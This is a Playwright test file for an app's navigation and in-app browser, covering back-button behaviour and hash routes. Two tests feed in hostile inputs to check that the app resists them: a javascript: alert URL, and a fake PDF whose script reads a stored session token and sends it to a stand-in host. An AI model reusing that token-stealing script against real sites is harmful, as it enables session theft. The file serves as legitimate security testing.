/*
 * Exercises how the app moves between pages: what back closes first, what the in-app browser
 * agrees to show, and how a typed address hash opens a route. Every case collects page errors from
 * its start and expects none at its end. Outside addresses are answered by handlers set up before
 * the app goes to them, so the pages that come back are the ones written here.
 */
import { expect, test } from "@playwright/test";
import { watchErrors } from "./page-watch";

test("a dialog over the log page closes with the browser back, and the page stays", async ({ page }) => {
  const errors = watchErrors(page);
  await page.goto("/#/logs");
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  // Start-up has logged already (analytics started, the custom tags asked for, the guest created).
  await expect(page.getByRole("region", { name: "Log 1", exact: true })).toBeVisible();

  await page.getByRole("button", { name: "Limpiar" }).click();
  // A locator looks the dialog up anew at each use, so this one serves all three openings.
  const question = page.getByRole("dialog", { name: "¿Quieres limpiar los logs?" });
  await expect(question).toBeVisible();
  // With the question open, back must use up only the dialog: the heading and the #/logs address
  // checked below would fail if it had left the page too.
  await page.goBack();
  await expect(question).toBeHidden();
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  await expect(page).toHaveURL(/#\/logs$/);

  // Its own buttons close it too.
  await page.getByRole("button", { name: "Limpiar" }).click();
  await question.getByRole("button", { name: "Aceptar" }).click();
  await expect(question).toBeHidden();
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  await expect(page.getByText("No existen logs 😢")).toBeVisible();
  await page.getByRole("button", { name: "Limpiar" }).click();
  await question.getByRole("button", { name: "Cancelar" }).click();
  await expect(question).toBeHidden();
  expect(errors).toEqual([]);
});

const help = "https://ayuda.zyvanta.test";

test("the in-app browser steps back inside its page before anything else", async ({ page }) => {
  const errors = watchErrors(page);
  await page.route(`${help}/**`, (route) => {
    // pathname leaves the query out, so /inicio?externalNav=true still gets the first page; other
    // paths get Preguntas.
    const path = new URL(route.request().url()).pathname;
    const body =
      path === "/inicio"
        ? '<h1>Inicio de ayuda</h1><a href="/preguntas">Preguntas frecuentes</a>'
        : "<h1>Preguntas</h1>";
    return route.fulfill({
      contentType: "text/html",
      body: `<!doctype html><html><body>${body}</body></html>`,
    });
  });
  // The inner address is encoded whole, which keeps its own ? and = apart from the route's query,
  // where titleZYV follows.
  await page.goto(
    `/#/browser?url=${encodeURIComponent(`${help}/inicio?externalNav=true`)}&titleZYV=Ayuda+Zyvanta`,
  );

  await expect(page.getByText("Ayuda Zyvanta")).toBeVisible();
  await expect(page.getByText("ayuda.zyvanta.test", { exact: true })).toBeVisible();
  const frame = page.frameLocator("iframe");
  await expect(frame.getByRole("heading", { name: "Inicio de ayuda" })).toBeVisible();
  await expect(page.getByRole("progressbar", { name: "Espere un momento" })).toBeHidden();

  // The app bar's arrow.
  await frame.getByRole("link", { name: "Preguntas frecuentes" }).click();
  await expect(frame.getByRole("heading", { name: "Preguntas" })).toBeVisible();
  await page.getByRole("button", { name: "Atrás" }).click();
  await expect(frame.getByRole("heading", { name: "Inicio de ayuda" })).toBeVisible();
  await expect(page.getByText("Ayuda Zyvanta")).toBeVisible();

  // The system back.
  await frame.getByRole("link", { name: "Preguntas frecuentes" }).click();
  await expect(frame.getByRole("heading", { name: "Preguntas" })).toBeVisible();
  // What the browser's and the phone's back do: the frame's page goes back, the app stays.
  await page.evaluate(() => history.back());
  await expect(frame.getByRole("heading", { name: "Inicio de ayuda" })).toBeVisible();
  await expect(page.getByText("Ayuda Zyvanta")).toBeVisible();
  expect(errors).toEqual([]);
});

test("the in-app browser refuses a javascript: address with the not-found page", async ({ page }) => {
  const errors = watchErrors(page);
  const dialogs: string[] = [];
  // Once a dialog listener exists, Playwright no longer dismisses dialogs itself; without
  // dismiss() an alert would block the page instead of just being noted in the list.
  page.on("dialog", async (dialog) => {
    dialogs.push(dialog.message());
    await dialog.dismiss();
  });
  await page.goto(`/#/browser?url=${encodeURIComponent("javascript:alert('hola')")}`);

  await expect(page.getByText("La página que buscas no existe")).toBeVisible();
  await expect(page.getByRole("button", { name: "Ir al home" })).toBeVisible();
  await expect(page.locator("iframe")).toHaveCount(0);
  expect(dialogs).toEqual([]);
  expect(errors).toEqual([]);
});

test("a .pdf address that answers a page with a script runs nothing in the app's origin", async ({
  page,
  context,
}) => {
  const errors = watchErrors(page);
  const docs = "https://documentos.example.test";
  // Filled by the second handler below with the v of each report. Both handlers sit on the
  // context, not the page, so they also answer a tab that the app opens.
  const leaks: string[] = [];
  // The "document" is an HTML page whose script reads the device store and reports what it found;
  // its server lets any site read it.
  await context.route(`${docs}/**`, (route) =>
    route.fulfill({
      contentType: "text/html",
      headers: { "Access-Control-Allow-Origin": "*" },
      body: `<!doctype html><html><body><h1>Folleto</h1><script>
        const found = localStorage.getItem("CapacitorStorage.USERW");
        localStorage.setItem("zyv-leak", "ran");
        try { parent.postMessage({ leak: found }, "*"); } catch (e) {}
        fetch("https://evidencia.example.test/leak?v=" + encodeURIComponent(String(found)));
      </script></body></html>`,
    }),
  );
  await context.route("https://evidencia.example.test/**", (route) => {
    leaks.push(new URL(route.request().url()).searchParams.get("v") ?? "");
    return route.fulfill({ status: 204 });
  });
  await page.goto("/#/logs");
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  await page.evaluate(() => {
    // Something to be found: read in the app's origin, the script's getItem would give this text;
    // in an origin without the key it gives null, which String() turns into "null" in the report.
    localStorage.setItem("CapacitorStorage.USERW", JSON.stringify({ token: { token: "secreto-de-sesion" } }));
    (window as unknown as { messages: unknown[] }).messages = [];
    window.addEventListener("message", (event) =>
      (window as unknown as { messages: unknown[] }).messages.push(event.data),
    );
  });

  // Changing only the hash keeps the document loaded, so the message list and its listener set
  // above stay in place.
  await page.evaluate((address) => {
    location.hash = `#/browser?url=${encodeURIComponent(address)}`;
  }, `${docs}/folleto.pdf?token=abc`);

  // The script ran, and wherever it ran, the app's device store was not there to read.
  await expect.poll(() => leaks.length, { timeout: 15_000 }).toBeGreaterThan(0);
  // Every report must be "null". The poll before it matters: with no report at all, two empty
  // lists would be equal and this would pass.
  expect(leaks).toEqual(leaks.map(() => "null"));
  // The document went to a viewer of its own (a tab of its own site here), and the page closed.
  const viewer = context.pages().find((p) => p !== page);
  // If no second tab opened, viewer is undefined and the comparison with docs fails.
  expect(viewer && new URL(viewer.url()).origin).toBe(docs);
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  // The script writes zyv-leak into the storage of the origin it runs in; null here shows that
  // this was not the app's.
  expect(await page.evaluate(() => localStorage.getItem("zyv-leak"))).toBeNull();
  expect(await page.evaluate(() => (window as unknown as { messages: unknown[] }).messages)).toEqual([]);
  expect(page.frames().map((f) => f.url())).toEqual([page.url()]);
  expect(await page.locator("object, embed, iframe").count()).toBe(0);
  expect(errors).toEqual([]);
});

test("in development an address hash typed in the open tab opens its route", async ({ page }) => {
  const errors = watchErrors(page);
  await page.goto("/#/not_found");
  await expect(page.getByText("La página que buscas no existe")).toBeVisible();
  // A hash change adds a history entry without a reload, and that entry is what goBack undoes
  // below.
  await page.evaluate(() => {
    location.hash = "#/logs";
  });
  await expect(page.getByRole("heading", { name: "Logs" })).toBeVisible();
  await page.goBack();
  await expect(page.getByText("La página que buscas no existe")).toBeVisible();
  expect(errors).toEqual([]);
});
